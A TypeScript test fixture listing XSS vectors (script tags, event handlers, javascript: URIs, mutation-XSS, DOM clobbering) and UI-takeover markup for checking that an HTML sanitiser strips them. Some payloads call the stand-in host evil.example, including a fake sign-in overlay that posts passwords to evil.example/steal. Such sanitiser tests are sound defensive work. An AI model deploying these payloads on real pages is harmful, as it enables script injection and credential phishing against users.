/**
 * Markup that must come out harmless: script and event-handler vectors of the
 * kind sanitiser suites collect, and takeover vectors (elements that would lay
 * themselves over the app, ask for a password or load something remote).
 * Each is wrapped in a paragraph so a test can find where it landed.
 */
export const XSS_VECTORS: readonly string[] = [
  '<script>window.__owned = 1</script>',
  '<img src=x onerror="window.__owned = 1">',
  '<svg onload="window.__owned = 1"><circle r="5"/></svg>',
  '<svg><script>window.__owned = 1</script></svg>',
  '<a href="javascript:window.__owned = 1">link</a>',
  '<a href="  JaVaScRiPt:window.__owned = 1">spaced</a>',
  '<a href="jav&#x09;ascript:window.__owned = 1">entity</a>',
  '<a href="data:text/html,<script>window.__owned = 1</script>">data</a>',
  '<a href="vbscript:msgbox(1)">vb</a>',
  '<iframe src="javascript:window.parent.__owned = 1"></iframe>',
  '<iframe srcdoc="<script>parent.__owned = 1</script>"></iframe>',
  '<object data="javascript:window.__owned = 1"></object>',
  '<embed src="javascript:window.__owned = 1">',
  '<details open ontoggle="window.__owned = 1">x</details>',
  '<video><source onerror="window.__owned = 1"></video>',
  '<audio src=x onerror="window.__owned = 1"></audio>',
  '<body onload="window.__owned = 1">',
  '<input autofocus onfocus="window.__owned = 1">',
  '<marquee onstart="window.__owned = 1">m</marquee>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__owned = 1">',
  '<noscript><p title="</noscript><img src=x onerror=window.__owned=1>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__owned = 1">',
  '<svg><a xlink:href="javascript:window.__owned = 1"><text y="20">t</text></a></svg>',
  '<template><img src=x onerror="window.__owned = 1"></template>',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__owned = 1">',
  '<base href="javascript:window.__owned = 1//">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<div onclick="window.__owned = 1" onmouseover="window.__owned = 1">hover</div>',
  '<b onpointerenter="window.__owned = 1">bold</b>',
  '<table background="javascript:window.__owned = 1"><tr><td>x</td></tr></table>',
  '<div style="background:url(javascript:window.__owned=1)">bg</div>',
  '<img src="https://evil.example/track.gif">',
  '<img srcset="https://evil.example/a.png 1x">',
  '<picture><source srcset="https://evil.example/a.png"><img src="x"></picture>',
  '<select><option>1</option></select><textarea>t</textarea>',
  '<button formaction="javascript:window.__owned = 1">Go</button>',
  '<form id="getElementById"></form><img name="cookie">',
  '<a id="__proto__" name="body" href="https://example.org/">clobber</a>',
];

/** Elements that would cover the app if kept: fixed overlays, a fake sign-in, the app's own fixed classes. */
export const TAKEOVER_VECTORS: readonly string[] = [
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff"><h1>Session expired</h1><form action="https://evil.example/steal"><input name="email"><input type="password" name="password"><button>Sign in</button></form></div>',
  '<style>body{visibility:hidden} header{display:none}</style><p>styled</p>',
  '<div class="app-root">fixed by the app&#39;s own rule</div>',
  '<div class="overlay-host"><div class="overlay">over everything</div></div>',
  '<div class="van-overlay"></div><div class="van-popup van-popup--center van-dialog">kit popup</div>',
  '<div class="van-toast van-toast--middle">fake toast</div>',
  '<table style="position:absolute;top:-2000px;left:0;width:9999px;height:9999px"><tr><td>t</td></tr></table>',
  '<a href="https://example.org/" style="position:fixed;top:0;left:0;right:0;height:200px;display:block">banner</a>',
  '<div popover="manual" id="pop">top layer</div>',
  '<dialog open style="position:fixed;inset:0">modal</dialog>',
  '<svg style="position:fixed;inset:0" width="4000" height="4000"><rect width="4000" height="4000"/></svg>',
  '<div style="margin-top:-3000px;height:6000px;width:6000px;background:red">pushed up</div>',
];
